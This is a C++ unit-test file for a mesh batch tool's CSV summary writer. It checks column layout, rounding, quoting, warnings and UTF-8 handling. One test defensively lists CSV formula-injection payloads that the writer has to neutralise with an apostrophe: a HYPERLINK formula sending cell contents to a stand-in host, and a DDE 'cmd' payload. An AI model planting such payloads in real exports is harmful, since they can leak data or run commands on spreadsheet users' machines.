/*
 * Checks the report's CSV text directly from results built in memory, without running a batch or
 * touching the disk. Two small helpers make a result and its figures; each test adds an error,
 * warnings or a skipped mark and compares the text that summaryCSV returns. The expected rows are
 * mostly written out in full, so a change in columns, rounding or quoting shows up here. For names
 * that look like formulas, a small CSV reader turns the text back into fields first.
 */
#include <gtest/gtest.h>

#include <string>
#include <utility>
#include <vector>

#include "core/batch/batch_summary_file.h"

namespace quenlo::core {
namespace {

// Nine columns, spelled out here and not taken from the runner's constant, so an accidental change
// of the header fails these tests.
const std::string header =
    "file,triangles,size_x_mm,size_y_mm,size_z_mm,volume_cm3,watertight,status,message\n";

BatchItemResult result(std::string relativePath) {
  BatchItemResult r;
  // The path is read here before the next line moves it away; the two lines must not change
  // places.
  r.input = "/in/" + relativePath;
  r.relativePath = std::move(relativePath);
  return r;
}

// The count has seven digits to show that the figures are written without grouping commas. The
// unit is inch, yet the sizes appear as they stand, because they are already in millimetres.
BatchItemStats stats(std::optional<double> volume, std::optional<bool> closed) {
  BatchItemStats s;
  s.triangleCount = 1234567;
  s.sizeMillimeters = {12.5f, 1.005f, 2000};
  s.volumeCm3 = volume;
  s.isClosed = closed;
  s.unit = mesh::LengthUnit::inch;
  return s;
}

TEST(SummaryCSV, NoResultsIsTheHeaderLine) {
  EXPECT_EQ(BatchRunner::summaryCSV({}), header);
  EXPECT_EQ(BatchRunner::reportFileName, "summary.csv");
}

TEST(SummaryCSV, Lines) {
  std::vector<BatchItemResult> results;
  results.push_back(result("a.stl"));
  results.back().stats = stats(1.5, true);
  results.push_back(result("sub/open.obj"));
  results.back().stats = stats(std::nullopt, false);
  results.push_back(result("unchecked.ply"));
  // 0.0004 rounds to 0.000 and is still written, unlike an absent volume, which leaves its column
  // empty. An unset closed flag gives "unknown".
  results.back().stats = stats(0.0004, std::nullopt);
  results.back().skipped = true;
  results.push_back(result("broken.stl"));
  results.back().error = "The file contains no triangles.; A thumbnail could not be rendered.";
  // Both failed and skipped: the status has to be "error", while the figures are still filled in.
  results.push_back(result("both.stl"));
  results.back().error = "Cancelled.";
  results.back().skipped = true;
  results.back().stats = stats(2, true);
  results.push_back(result("converted.stl"));  // the converted file's count
  results.back().stats = stats(1.5, true);
  // The written count takes the place of the model's 1234567 in the row; the other figures stay.
  results.back().writtenTriangleCount = 1200;
  // 1.005f is 1.00499999523... and rounds down; 12.5 keeps two digits.
  EXPECT_EQ(BatchRunner::summaryCSV(results),
            header +
                "a.stl,1234567,12.50,1.00,2000.00,1.500,yes,ok,\n"
                "sub/open.obj,1234567,12.50,1.00,2000.00,,no,ok,\n"
                "unchecked.ply,1234567,12.50,1.00,2000.00,0.000,unknown,skipped,\n"
                "broken.stl,,,,,,,error,The file contains no triangles.; A thumbnail could not "
                "be rendered.\n"
                "both.stl,1234567,12.50,1.00,2000.00,2.000,yes,error,Cancelled.\n"
                "converted.stl,1200,12.50,1.00,2000.00,1.500,yes,ok,\n");
}

// A row without an error carries its warnings' sentences, counts in the
// English grouping (so the field is quoted); an error row keeps only its
// error; statuses stay ok, skipped and error.
TEST(SummaryCSV, WarningsFillTheMessageOfRowsWithoutAnError) {
  std::vector<BatchItemResult> results;
  results.push_back(result("cut.stl"));
  results.back().stats = stats(1.5, true);
  results.back().warnings = {mesh::LoadWarning::triangleCountMismatch(83750, 39998)};
  results.back().sourceFormat = mesh::MeshFormat::stlBinary;
  results.push_back(result("two.obj"));
  results.back().stats = stats(1.5, true);
  results.back().warnings = {mesh::LoadWarning::invalidFacesSkipped(2),
                             mesh::LoadWarning::materialLibraryMissing("m.mtl")};
  results.back().sourceFormat = mesh::MeshFormat::obj;
  results.push_back(result("failed.stl"));
  results.back().error = "The file contains no triangles.";
  results.back().warnings = {mesh::LoadWarning::invalidFacesSkipped(2)};
  results.back().sourceFormat = mesh::MeshFormat::obj;
  const std::string text = BatchRunner::summaryCSV(results);
  EXPECT_EQ(text,
            header + "cut.stl,1234567,12.50,1.00,2000.00,1.500,yes,ok,\"" +
                BatchRunner::warningMessage(results[0]) + "\"\n" +
                "two.obj,1234567,12.50,1.00,2000.00,1.500,yes,ok," +
                BatchRunner::csvField(BatchRunner::warningMessage(results[1])) + "\n" +
                "failed.stl,,,,,,,error,The file contains no triangles.\n");
  // The rows above are compared with text from warningMessage itself, so these checks pin down
  // what that text contains: grouped counts, and a semicolon between two sentences.
  EXPECT_NE(BatchRunner::warningMessage(results[0]).find("83,750"), std::string::npos);
  EXPECT_NE(BatchRunner::warningMessage(results[0]).find("39,998"), std::string::npos);
  EXPECT_NE(BatchRunner::warningMessage(results[1]).find("; "), std::string::npos);
}

// Puts the same text in the file column and the message column, and both have to come out as
// csvField writes it. A lone quote becomes four: two around the field and two for the doubled
// quote inside.
TEST(SummaryCSV, EscapesOnlyFileAndMessage) {
  const struct {
    std::string field;
    std::string written;
  } cases[] = {
      {"plain", "plain"},
      {"a,b/x.stl", "\"a,b/x.stl\""},
      {"say \"hi\"", "\"say \"\"hi\"\"\""},
      {"line\nbreak", "\"line\nbreak\""},
      {"carriage\rreturn", "\"carriage\rreturn\""},
      {"crlf\r\nend", "\"crlf\r\nend\""},
      {"\"", "\"\"\"\""},
      {"", ""},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(BatchRunner::csvField(c.field), c.written);
    std::vector<BatchItemResult> results{result(c.field)};
    results[0].error = c.field;
    EXPECT_EQ(BatchRunner::summaryCSV(results),
              header + c.written + ",,,,,,,error," +
                  c.written + "\n")
        << c.field;
  }
}

// The fields of CSV text as a spreadsheet reads them: quoted fields with
// doubled quotes, commas and line breaks inside quotes kept.
std::vector<std::vector<std::string>> parsedCSV(const std::string& text) {
  // Starts with one open row, and each line feed outside quotes opens another. The text has to end
  // with a line feed, or the last real row would be dropped at the end.
  std::vector<std::vector<std::string>> rows(1);
  std::string field;
  bool quoted = false;
  for (size_t i = 0; i < text.size(); ++i) {
    const char c = text[i];
    if (quoted) {
      if (c != '"') {
        field += c;
      } else if (i + 1 < text.size() && text[i + 1] == '"') {
        // Two quotes inside a quoted field stand for one, so the second is skipped: "a""b" in
        // quotes reads as a"b.
        field += '"';
        ++i;
      } else {
        quoted = false;
      }
    } else if (c == '"') {
      quoted = true;
    } else if (c == ',') {
      // Hands over the finished field and leaves an empty one for the next column in a single
      // step.
      rows.back().push_back(std::exchange(field, {}));
    } else if (c == '\n') {
      rows.back().push_back(std::exchange(field, {}));
      rows.emplace_back();
    } else {
      field += c;
    }
  }
  rows.pop_back();  // after the last line feed
  return rows;
}

// A spreadsheet may calculate a field that begins with one of these characters. The writer has to
// put an apostrophe in front, so that the field is taken as text.
TEST(SummaryCSV, FieldsThatLookLikeFormulasReadBackAsText) {
  const std::string hostile[] = {
      "=HYPERLINK(\"http://example.invalid/?\"&A1,\"open\").stl",
      "+1+2.stl",
      "-2+3.obj",
      "@SUM(A1:A9).ply",
      "\t=1+1.stl",
      "\r=1+1.stl",
      "=cmd|' /C calc'!A0",
  };
  std::vector<BatchItemResult> results;
  for (const std::string& name : hostile) {
    results.push_back(result(name));
    results.back().error = name;
    results.back().stats = stats(-1.5, true);  // numbers keep their sign
  }
  results.push_back(result("plain-name.stl"));
  results.back().error = "Cancelled.";
  const auto rows = parsedCSV(BatchRunner::summaryCSV(results));
  ASSERT_EQ(rows.size(), results.size() + 1);
  for (size_t i = 0; i < std::size(hostile); ++i) {
    SCOPED_TRACE(hostile[i]);
    // Row 0 is the header, so result i is found in row i + 1.
    const std::vector<std::string>& row = rows[i + 1];
    ASSERT_EQ(row.size(), 9u);
    EXPECT_EQ(row[0], "'" + hostile[i]);
    EXPECT_EQ(row[8], "'" + hostile[i]);
    // The volume starts with a minus sign but is a number, so it gets no apostrophe.
    EXPECT_EQ(row[5], "-1.500");
    for (const std::string& field : {row[0], row[8]})
      EXPECT_EQ(std::string("=+-@\t\r").find(field.front()), std::string::npos);
  }
  EXPECT_EQ(rows.back(), (std::vector<std::string>{"plain-name.stl", "", "", "", "", "", "",
                                                   "error", "Cancelled."}));
  // The apostrophe also brings quotes with it, though the text has no comma. An equals sign
  // further in changes nothing.
  EXPECT_EQ(BatchRunner::csvField("=1"), "\"'=1\"");
  EXPECT_EQ(BatchRunner::csvField("a=1"), "a=1");
}

// A lone E9 byte followed by a comma is not valid UTF-8, and FF never is. Each becomes the three
// bytes of U+FFFD, and the comma after the first still causes quoting.
TEST(SummaryCSV, InvalidUtf8ShowsReplacementCharacter) {
  std::vector<BatchItemResult> results{result("caf\xE9,1.stl")};
  results[0].error = "bad \xFF";
  EXPECT_EQ(BatchRunner::summaryCSV(results),
            header + "\"caf\xEF\xBF\xBD,1.stl\",,,,,,,error,bad \xEF\xBF\xBD\n");
}

TEST(SummaryCSV, EveryLineEndsWithOneLineFeed) {
  std::vector<BatchItemResult> results{result("a.stl"), result("b.stl")};
  results[1].stats = stats(1, true);
  const std::string text = BatchRunner::summaryCSV(results);
  EXPECT_EQ(text.find('\r'), std::string::npos);
  ASSERT_FALSE(text.empty());
  EXPECT_EQ(text.back(), '\n');
  EXPECT_EQ(text.find("\n\n"), std::string::npos);
  // The header and two rows make three line feeds; together with the check for doubled ones, this
  // rules out blank lines.
  size_t lines = 0;
  for (char c : text) lines += c == '\n';
  EXPECT_EQ(lines, 3u);
}

}  // namespace
}  // namespace quenlo::core
